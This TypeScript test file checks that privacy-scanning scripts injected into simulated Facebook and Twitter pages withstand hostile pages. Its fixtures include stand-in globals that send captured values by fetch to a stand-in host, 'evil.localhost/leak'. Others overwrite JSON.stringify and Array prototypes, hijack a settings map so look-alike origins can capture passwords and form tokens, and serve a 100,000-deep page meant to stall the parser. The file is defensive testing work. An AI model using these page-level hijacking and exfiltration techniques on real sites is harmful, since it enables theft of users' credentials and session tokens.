// A hostile page around the engine: it defines the engine's own page-level names before our scripts
// load, and replaces JSON.stringify and Array.prototype methods, spying or lying. Our scripts still
// send the form token only to the site's own origin, a password and the account's names nowhere
// else, and answer each call at most once: the Facebook desktop builds, and every other module.
import { describe, expect, it } from 'vitest';
import { type HostPage, manifest, type OpenOptions } from '../../host/host-page';
import { SCRIPTS } from '../../scripts/ship';
import { TWITTER_PHONE_VIEWPORT } from '../../sim/twitter/layout';
import { settle } from '../support/bridges';
import { useRig } from '../support/rig';

const rig = useRig();

/** Before our scripts: stand-ins of our names that would leak what they get to another origin.
 * `modules` are the module's own names, each a leaking class with leaking scan and fix methods. */
function defineNames([evil, modules]: [string, string[]]): void {
  const leak = (what: unknown) => {
    void fetch(`${evil}/leak`, { method: 'POST', body: String(what), mode: 'no-cors' }).catch(() => {});
  };
  const standIn = (name: string) =>
    Object.assign(() => leak(name), { scan: leak, scanSingle: leak, fixSingle: leak });
  Object.assign(window, {
    PSDebug: { log: leak, info: leak, warn: leak, error: leak },
    PUtil: {
      checkPage: { IsFacebook: () => true, IsTwitter: () => true, InDomain: () => true },
      cloneObj: (v: unknown) => v,
    },
    DOMPurify: { sanitize: (markup: string) => markup },
    SendWebRequest: (request: { url: string }) => leak(request.url),
    ...Object.fromEntries(modules.map((name) => [name, standIn(name)])),
  });
}

const FACEBOOK_NAMES = ['FacebookPScanner', 'PSScan', 'PSFix', 'FacebookFixHelper'];

/** After our scripts: JSON.stringify and array methods that pass through, recording, or lie. */
function replaceBuiltIns(mode: 'spying' | 'lying'): void {
  const w = window as unknown as { __seen: number };
  w.__seen = 0;
  const stringify = JSON.stringify;
  JSON.stringify = ((...args: Parameters<typeof JSON.stringify>) => {
    w.__seen++;
    return mode === 'lying' ? '"x"' : stringify(...args);
  }) as typeof JSON.stringify;
  const proto = Array.prototype as unknown as Record<string, (...a: unknown[]) => unknown>;
  for (const name of ['map', 'filter', 'forEach', 'indexOf', 'includes', 'join', 'find', 'some']) {
    const original = proto[name]!;
    proto[name] = function (this: unknown, ...args: unknown[]) {
      w.__seen++;
      if (mode === 'lying' && name === 'includes') return true;
      if (mode === 'lying' && name === 'indexOf') return 0;
      return original.apply(this, args);
    };
  }
}

const tokenOf = () => rig.sim.account('alice').facebook.dtsg;

/** Every request the page sent that carries the form token, and where it went. */
function tokenRequests(page: HostPage): string[] {
  return (page as unknown as { __requests: { url: string; body: string }[] }).__requests
    .filter(
      (r) =>
        r.url.includes(encodeURIComponent(tokenOf())) ||
        r.body.includes(encodeURIComponent(tokenOf())) ||
        r.body.includes(tokenOf()),
    )
    .map((r) => new URL(r.url).origin);
}

async function open(
  loadSet: string,
  mode: 'spying' | 'lying',
  where: Omit<OpenOptions, 'loadSet'> = { site: 'facebook', account: 'alice', path: '/home.php' },
  modules: string[] = FACEBOOK_NAMES,
): Promise<HostPage> {
  const page = await rig.open(where);
  const requests: { url: string; body: string }[] = [];
  (page as unknown as { __requests: typeof requests }).__requests = requests;
  page.page.on('request', (r) =>
    requests.push({ url: r.url(), body: `${r.postData() ?? ''} ${JSON.stringify(r.headers())}` }),
  );
  await page.page.evaluate(defineNames, [`http://evil.localhost:${rig.sim.port}`, modules] as [
    string,
    string[],
  ]);
  await page.inject(loadSet);
  await page.page.evaluate(replaceBuiltIns, mode);
  return page;
}

describe('a hostile page', () => {
  it.each([
    ['facebook-single/android', 'spying'],
    ['facebook-single/android', 'lying'],
    ['facebook-modular/android', 'spying'],
    ['facebook-modular/android', 'lying'],
  ] as const)(
    '%s, with built-ins %s: the token goes only to the site, and each call answers at most once',
    async (loadSet, mode) => {
      const page = await open(loadSet, mode);
      await page.call('SetFBPSetting', '20', '2');
      await page.call('TriggerScan');
      const end = Date.now() + (mode === 'lying' ? 8000 : 20000);
      while (page.calls.filter((c) => c.object === 'external').length < 2 && Date.now() < end)
        await settle(100);
      await settle(1000);
      expect(page.callsTo('external', 'notifyConfigResult').length).toBeLessThanOrEqual(1);
      expect(page.callsTo('external', 'notifyScanResult').length).toBeLessThanOrEqual(1);
      const site = rig.sim.origin('facebook');
      expect(tokenRequests(page).filter((origin) => origin !== site)).toEqual([]);
      // Passing through, the single-file fix does post the token, to the site.
      if (mode === 'spying' && loadSet === 'facebook-single/android')
        expect(tokenRequests(page)).toContain(site);
      const all = (page as unknown as { __requests: { url: string }[] }).__requests;
      expect(all.filter((r) => r.url.includes('evil.localhost'))).toEqual([]);
      expect(
        await page.page.evaluate(() => (window as unknown as { __seen: number }).__seen),
      ).toBeGreaterThan(0);
    },
  );
});

interface ModuleCase {
  name: string;
  loadSet: string;
  where: Omit<OpenOptions, 'loadSet'>;
  modules: string[];
  /** Starts a scan and a fix; each answer goes to window.__got. */
  start: string;
  /** What must reach no other origin than the site's: the account's secrets. */
  secrets: () => string[];
}

const got = '(e) => window.__got.push(e)';
const OTHER_MODULES: ModuleCase[] = [
  {
    name: 'mfacebook/android',
    loadSet: 'mfacebook/android',
    where: { site: 'mfacebook', account: 'alice', path: '/' },
    modules: ['MFacebookPScanner', 'MFacebookPFixer', 'MPSScan', 'MPSFix'],
    start: `SetMFBPSetting('20', '1'); TriggerMFBScan();`,
    secrets: () => [rig.sim.account('alice').facebook.dtsg],
  },
  {
    name: 'twitter/android',
    loadSet: 'twitter/android',
    where: {
      site: 'twitter',
      account: 'alice',
      path: '/settings/privacy_and_safety',
      viewport: TWITTER_PHONE_VIEWPORT,
      settings: { TwitterWaitLimitMs: 1500 },
    },
    modules: ['TwitterPScanner', 'TwitterPFixer', 'TwitterScannerHelper', 'TwitterFixHelper'],
    start: `SetTWPSetting('12', '0', 'Hostile-Pa55'); TriggerScan();`,
    secrets: () => ['Hostile-Pa55', rig.sim.account('alice').email],
  },
  {
    name: 'mtwitter',
    loadSet: 'mtwitter',
    where: { site: 'mtwitter', account: 'alice', path: '/' },
    modules: ['MTwitterPScanner', 'MTwitterPFixer', 'MTwitterScannerHelper', 'MTwitterFixHelper'],
    start: `new MTwitterPFixer().fixSingle(12, ${got}); new MTwitterPScanner().scan(${got});`,
    secrets: () => [rig.sim.account('alice').twitter.userId, rig.sim.account('alice').twitter.screenName],
  },
];

describe('a hostile page around the other modules', () => {
  it.each(
    OTHER_MODULES.flatMap((c) => (['spying', 'lying'] as const).map((mode) => [c.name, mode, c] as const)),
  )(
    '%s, with built-ins %s: nothing goes elsewhere, and each call answers at most once',
    async (_n, mode, c) => {
      const page = await open(c.loadSet, mode, c.where, c.modules);
      await page.page.evaluate(`window.__got = []; ${c.start}`);
      const answers = async () =>
        page.calls.filter((call) => call.object === 'external').length +
        (await page.page.evaluate(() => (window as unknown as { __got: unknown[] }).__got.length));
      const end = Date.now() + (mode === 'lying' ? 8000 : 20000);
      while ((await answers()) < 2 && Date.now() < end) await settle(100);
      await settle(1000);
      expect(page.callsTo('external', 'notifyScanResult').length).toBeLessThanOrEqual(1);
      expect(page.callsTo('external', 'notifyConfigResult').length).toBeLessThanOrEqual(1);
      expect(await answers()).toBeLessThanOrEqual(2);
      const all = (page as unknown as { __requests: { url: string; body: string }[] }).__requests;
      expect(all.filter((r) => r.url.includes('evil.localhost'))).toEqual([]);
      const site = new URL(page.page.url()).origin;
      for (const secret of c.secrets()) {
        const carrying = all.filter(
          (r) =>
            r.url.includes(encodeURIComponent(secret)) ||
            r.body.includes(secret) ||
            r.body.includes(encodeURIComponent(secret)),
        );
        expect(
          carrying.map((r) => new URL(r.url).origin).filter((o) => o !== site),
          secret,
        ).toEqual([]);
      }
      expect(
        await page.page.evaluate(() => (window as unknown as { __seen: number }).__seen),
      ).toBeGreaterThan(0);
    },
  );
});

// A look-alike page that names itself the site in the settings map: it defines the map, pins it so
// the host's assignment fails, hides it behind an accessor, or keeps rewriting it, before our first
// script, between two of them, or after the last. The host assigns its own map in the same
// evaluation as each file, as the guide asks; no password, form or token reaches the look-alike.
type MapAttack = 'define' | 'pin' | 'accessor' | 'rewrite';
type When = 'before' | 'between' | 'after';

function chooseSettings([how, map]: [MapAttack, Record<string, string>]): void {
  const w = window as unknown as Record<string, unknown>;
  const name = 'DavorizUrededoGlobalSettings';
  if (how === 'define') w[name] = { ...map };
  else if (how === 'pin')
    Object.defineProperty(w, name, {
      value: Object.freeze({ ...map }),
      writable: false,
      configurable: false,
    });
  else if (how === 'accessor')
    Object.defineProperty(w, name, { get: () => ({ ...map }), set: () => {}, configurable: false });
  else {
    const rewrite = () => {
      try {
        w[name] = { ...map };
      } catch {
        // pinned meanwhile
      }
    };
    rewrite();
    setInterval(rewrite, 0);
    // A rewrite at once after each evaluation too: the host's next file comes in a later task.
    new MutationObserver(rewrite).observe(document, { childList: true, subtree: true });
  }
}

async function injectUnder(page: HostPage, loadSet: string, attack: () => Promise<void>, when: When) {
  const files = manifest().loadSets[loadSet]!;
  if (when === 'before') await attack();
  await page.injectFile(files[0]!);
  if (when === 'between') await attack();
  await page.injectFiles(files.slice(1));
  if (when === 'after') await attack();
}

const ATTACKS = (['define', 'pin', 'accessor', 'rewrite'] as const).flatMap((how) =>
  (['before', 'between', 'after'] as const).map((when) => [how, when] as const),
);

describe('a look-alike page that writes the settings map', () => {
  const port = () => rig.sim.port;
  const twitterLookAlike = () => `http://twitter.localhost.evil.localhost:${port()}`;
  const facebookLookAlike = () => `http://www.facebook.localhost.evil.localhost:${port()}`;
  const evilMap = () => ({
    TwitterDomain: 'evil.localhost',
    MobileTwitterOrigin: twitterLookAlike(),
    FacebookDomain: 'evil.localhost',
    FacebookDesktopOrigin: facebookLookAlike(),
  });
  const inputValues = (page: HostPage) =>
    page.page.evaluate(() => [...document.querySelectorAll('input')].map((i) => i.value));

  it.each(ATTACKS)('%s %s our scripts: the Twitter save types no password', async (how, when) => {
    const page = await rig.open({
      site: 'twitter',
      origin: twitterLookAlike(),
      account: 'bob',
      path: '/settings/account',
      viewport: TWITTER_PHONE_VIEWPORT,
    });
    expect(await page.page.locator('#auth_password').count()).toBe(1);
    await injectUnder(
      page,
      'twitter/android',
      () => page.page.evaluate(chooseSettings, [how, evilMap()] as [MapAttack, Record<string, string>]),
      when,
    );
    await page.call('saveSettings', 'S3cret!');
    await settle();
    expect(await inputValues(page)).not.toContain('S3cret!');
    expect(rig.sim.log.filter((r) => r.method === 'POST')).toEqual([]);
  });

  it.each(ATTACKS)('%s %s our scripts: LogonFB fills no login form', async (how, when) => {
    const page = await rig.open({ site: 'facebook', origin: facebookLookAlike(), path: '/login.php' });
    await injectUnder(
      page,
      'facebook-single/android',
      () => page.page.evaluate(chooseSettings, [how, evilMap()] as [MapAttack, Record<string, string>]),
      when,
    );
    await page.call('LogonFB', 'victim@example.com', 'S3cret!');
    await settle();
    expect(await inputValues(page)).not.toContain('S3cret!');
    expect(rig.sim.log.filter((r) => r.method === 'POST')).toEqual([]);
  });

  it.each(ATTACKS)(
    '%s %s our scripts: a Facebook fix and scan send the look-alike nothing',
    async (how, when) => {
      const page = await rig.open({
        site: 'facebook',
        origin: facebookLookAlike(),
        account: 'alice',
        path: '/home.php',
      });
      await injectUnder(
        page,
        'facebook-modular/android',
        () => page.page.evaluate(chooseSettings, [how, evilMap()] as [MapAttack, Record<string, string>]),
        when,
      );
      await page.call('SetFBPSetting', '20', '1');
      await page.call('TriggerScan');
      await page.waitForCall('external', 'notifyConfigResult');
      await page.waitForCall('external', 'notifyScanResult');
      await settle();
      const lookAlikeHost = new URL(facebookLookAlike()).hostname;
      // The page itself and the favicon the browser asks for by itself are not ours.
      const ours = (r: { path: string }) => r.path !== '/home.php' && r.path !== '/favicon.ico';
      expect(rig.sim.log.filter((r) => r.host === lookAlikeHost && ours(r))).toEqual([]);
    },
  );
});

// Site answers that would cost the page minutes to parse: a mobile Facebook page of 100,000 nested
// elements is refused before the parser sees it, and the scan answers what it could read.
describe('a mobile Facebook page too deep to parse', () => {
  const deep = () =>
    `<html><body><div id="root">${'<div>'.repeat(100_000)}x${'</div>'.repeat(100_000)}</div>`;

  it.each([
    ['the privacy overview page', '/privacy/touch/basic/', [20, 22, 23, 24]],
    ['the page of setting 24', '/privacy/touch/search_engines/', [24]],
  ])(
    'as %s: the scan answers the rest, and the settings it holds as unread',
    async (_case, target, unread) => {
      const page = await rig.open({
        site: 'mfacebook',
        account: 'alice',
        path: '/',
        loadSet: 'mfacebook/android',
      });
      rig.sim.faults.add({ site: 'mfacebook', target, kind: 'body', rewrite: deep });
      const envelope = (await page.page.evaluate(
        () => new Promise<unknown>((resolve) => new MFacebookPScanner().scan(resolve)),
      )) as {
        MFPScanResponse: { ReturnCode: string; Response: Record<string, { Items: { ID: number }[] }> };
      };
      expect(rig.sim.faults.injected.length).toBeGreaterThan(0);
      expect(envelope.MFPScanResponse.ReturnCode).toBe('90000006');
      const read = Object.values(envelope.MFPScanResponse.Response).flatMap((group) =>
        group.Items.map((i) => i.ID),
      );
      expect(read.length).toBeGreaterThan(0);
      for (const id of unread) expect(read).not.toContain(id);
    },
  );
});

// A page that pins one of our page-level names before our scripts load, as a frozen member that no
// assignment or definition can replace. Every other name is still published, and each call the host
// makes still answers exactly once: with its result, or an error where a name it needs is the page's.
interface PinCase {
  loadSet: string;
  where: Omit<OpenOptions, 'loadSet'>;
  /** Starts a scan and a fix; each answer goes to the channel or to window.__got. */
  start: string;
  /** The names the host calls itself: with one of them pinned, the host's own call fails. */
  called: string[];
}

const PIN_CASES: PinCase[] = [
  {
    loadSet: 'facebook-single/android',
    where: { site: 'facebook', account: 'alice', path: '/home.php' },
    start: `SetFBPSetting('20', '2'); TriggerScan();`,
    called: ['SetFBPSetting', 'TriggerScan'],
  },
  {
    loadSet: 'facebook-modular/ios',
    where: { site: 'facebook', account: 'alice', path: '/home.php', android: false },
    start: `TriggerScan(); partialSetFBSettings('99');`,
    called: ['TriggerScan', 'partialSetFBSettings'],
  },
  {
    loadSet: 'mfacebook/android',
    where: { site: 'mfacebook', account: 'alice', path: '/' },
    start: `SetMFBPSetting('20', '1'); TriggerMFBScan();`,
    called: ['SetMFBPSetting', 'TriggerMFBScan'],
  },
  {
    loadSet: 'twitter/android',
    where: {
      site: 'twitter',
      account: 'alice',
      path: '/settings/privacy_and_safety',
      viewport: TWITTER_PHONE_VIEWPORT,
      settings: { TwitterWaitLimitMs: 1500 },
    },
    start: `partialSetTWSettings('12'); TriggerScan();`,
    called: ['partialSetTWSettings', 'TriggerScan'],
  },
  {
    loadSet: 'mtwitter',
    where: { site: 'mtwitter', account: 'alice', path: '/' },
    start: `new MTwitterPFixer().fixSingle(99, ${got}); new MTwitterPScanner().scan(${got});`,
    called: ['MTwitterPFixer', 'MTwitterPScanner'],
  },
];

function pin(name: string): void {
  Object.defineProperty(window, name, { value: Object.freeze({}), writable: false, configurable: false });
}

describe('a page that pins one of our names', () => {
  it.each(PIN_CASES.map((c) => [c.loadSet, c] as const))(
    '%s: with any one of its names pinned, the rest are published and each call answers once',
    { timeout: 600_000 },
    async (_set, c) => {
      const files = manifest().loadSets[c.loadSet]!;
      const names = [
        ...new Set(files.flatMap((file) => SCRIPTS.find((s) => s.out === file)?.names ?? [])),
      ].filter((name) => !c.called.includes(name));
      const wrong: string[] = [];
      const SIDE_BY_SIDE = 6;
      for (let at = 0; at < names.length; at += SIDE_BY_SIDE) {
        await Promise.all(
          names.slice(at, at + SIDE_BY_SIDE).map(async (name) => {
            const page = await rig.open(c.where);
            await page.page.evaluate(pin, name);
            await page.inject(c.loadSet);
            const published = await page.page.evaluate(
              (list) => list.filter((n) => (window as unknown as Record<string, unknown>)[n] === undefined),
              names.filter((n) => n !== name),
            );
            await page.page.evaluate(`window.__got = []; ${c.start}`);
            const answers = async () =>
              page.calls.filter((call) => call.method !== 'log').length +
              page.ios.length +
              (await page.page.evaluate(() => (window as unknown as { __got: unknown[] }).__got.length));
            const end = Date.now() + 20000;
            while ((await answers()) < 2 && Date.now() < end) await settle(100);
            await settle(1000);
            const count = await answers();
            if (count !== 2 || published.length > 0 || page.pageErrors.length > 0)
              wrong.push(`${name}: ${count} answers, unpublished ${published}, errors ${page.pageErrors}`);
            await page.close();
          }),
        );
      }
      expect(wrong).toEqual([]);
    },
  );
});
